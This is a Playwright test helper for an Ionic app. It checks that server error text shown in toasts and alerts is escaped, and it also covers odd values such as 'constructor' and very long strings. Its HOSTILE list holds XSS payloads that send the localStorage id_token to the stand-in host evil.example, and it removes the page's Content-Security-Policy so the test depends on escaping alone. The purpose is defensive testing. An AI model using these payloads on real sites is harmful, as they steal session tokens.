import type { Page } from '@playwright/test';
import type { App } from '../fixtures';
import { FAILED } from '../resilience/harness';

export const EVIL_HOST = 'evil.example';

/** What a handler of a payload would do: mark the page and send the session token away. */
const RUN = `window.hostile=1;fetch('https://${EVIL_HOST}/t?'+localStorage.getItem('id_token'))`;

const WORDS = 'Richiesta rifiutata';

/** A server value, the toast text it must show, and the words of it as rich text. */
export interface Hostile {
  name: string;
  value: unknown;
  shown: string;
  words: string;
}

const markup = (name: string, html: string, words = WORDS): Hostile => {
  const value = `${WORDS} ${html}`;
  return { name, value, shown: value, words };
};

export const HOSTILE: Hostile[] = [
  markup(
    'a clobbered form hiding an image handler',
    `<form><input name="children"><img src="x:" onerror="${RUN}"></form>`,
  ),
  markup('an SVG animation handler', `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"></animate></svg>`),
  markup('a details toggle handler', `<details open ontoggle="${RUN}"></details>`),
  markup(
    'a frame with its own document',
    `<iframe srcdoc="<script>parent.${RUN.replace('window.', '')}</script>"></iframe>`,
  ),
  markup('a script link', `<a href="javascript:${RUN}">qui</a>`, `${WORDS} qui`),
  markup('a remote picture', `<img src="https://${EVIL_HOST}/p.png">`),
];

const LONG = 'a.'.repeat(50_000);
/** What an overlay shows of `LONG`: the first 300 characters, then "…". */
const LONG_SHOWN = `${'a.'.repeat(150)}…`;

/** Values a page may look up as a key of the table, or that no phone screen can hold. */
export const ODD: Hostile[] = [
  { name: 'a name every object has', value: 'constructor', shown: 'constructor', words: 'constructor' },
  { name: 'a key of a text with parameters', value: 'rating-stars', shown: 'rating-stars', words: 'rating-stars' },
  { name: 'a key of a text with markup', value: 'welcome-alert', shown: 'welcome-alert', words: 'welcome-alert' },
  { name: 'a text of 100 000 characters', value: LONG, shown: LONG_SHOWN, words: LONG_SHOWN },
  { name: 'a number', value: 42, shown: '42', words: '42' },
  { name: 'an object', value: { error: 'x' }, shown: FAILED, words: '' },
  { name: 'true', value: true, shown: FAILED, words: '' },
];

/**
 * Serves the app's index without a Content-Security-Policy, so that only the escaping keeps
 * payloads inert; requests to the foreign host are refused and listed in the returned array.
 */
export async function withoutCsp(app: App): Promise<string[]> {
  const origin = new URL(app.baseUrl).origin;
  await app.page.route(
    (url) => url.origin === origin && (url.pathname === '/' || url.pathname.endsWith('.html')),
    async (route) => {
      const response = await route.fetch();
      const body = (await response.text()).replace(/<meta[^>]*Content-Security-Policy[^>]*>/gi, '');
      const headers = { ...response.headers() };
      for (const name of ['content-security-policy', 'content-encoding', 'content-length']) {
        delete headers[name];
      }
      await route.fulfill({ response, body, headers });
    },
  );
  const foreign: string[] = [];
  await app.page.route(`https://${EVIL_HOST}/**`, (route) => {
    foreign.push(route.request().url());
    return route.abort();
  });
  return foreign;
}

export interface OverlayReport {
  /** `ion-toast` or `ion-alert`. */
  kind: string;
  /** The message's visible words, blanks collapsed. */
  text: string;
  /** Elements in the message of a kind the payloads carry. */
  payloadElements: string[];
  /** `on*` attributes anywhere in the overlay. */
  handlers: string[];
}

/**
 * Records every overlay as it is presented (a short toast may be gone before a check could
 * look at it): what it says, what elements its message holds and any handler attribute.
 */
export async function recordOverlays(app: App): Promise<void> {
  await app.page.addInitScript(() => {
    const seen: unknown[] = [];
    Object.assign(window, { presentedOverlays: seen });
    document.addEventListener('didPresent', (event) => {
      const overlay = event.target as HTMLElement;
      const roots: ParentNode[] = [overlay, ...(overlay.shadowRoot ? [overlay.shadowRoot] : [])];
      const message = roots.map((r) => r.querySelector('.toast-message, .alert-message')).find((m) => m) ?? null;
      const everything = [overlay, ...roots.flatMap((r) => Array.from(r.querySelectorAll('*')))];
      seen.push({
        kind: overlay.localName,
        text: (message?.textContent ?? '').replace(/\s+/g, ' ').trim(),
        payloadElements: Array.from(
          message?.querySelectorAll('form, input, img, svg, animate, details, iframe, a, script') ?? [],
        ).map((el) => el.localName),
        handlers: everything.flatMap((el) =>
          Array.from(el.attributes)
            .filter((a) => /^on/i.test(a.name))
            .map((a) => `${el.localName}[${a.name}]`),
        ),
      });
    });
  });
}

type Recorded = Window & { presentedOverlays?: OverlayReport[]; hostile?: number };

/** The overlays of a kind presented since the last `forgetOverlays`. */
export function presented(page: Page, kind: string): Promise<OverlayReport[]> {
  return page.evaluate((k) => ((window as Recorded).presentedOverlays ?? []).filter((o) => o.kind === k), kind);
}

export function forgetOverlays(page: Page): Promise<void> {
  return page.evaluate(() => void (window as Recorded).presentedOverlays?.splice(0));
}

/** Whether a payload's handler has run. */
export function handlerRan(page: Page): Promise<boolean> {
  return page.evaluate(() => (window as Recorded).hostile !== undefined);
}

/** Whether the page runs under a Content-Security-Policy of its index. */
export function underCsp(page: Page): Promise<boolean> {
  return page.evaluate(() => !!document.querySelector('meta[http-equiv="Content-Security-Policy" i]'));
}
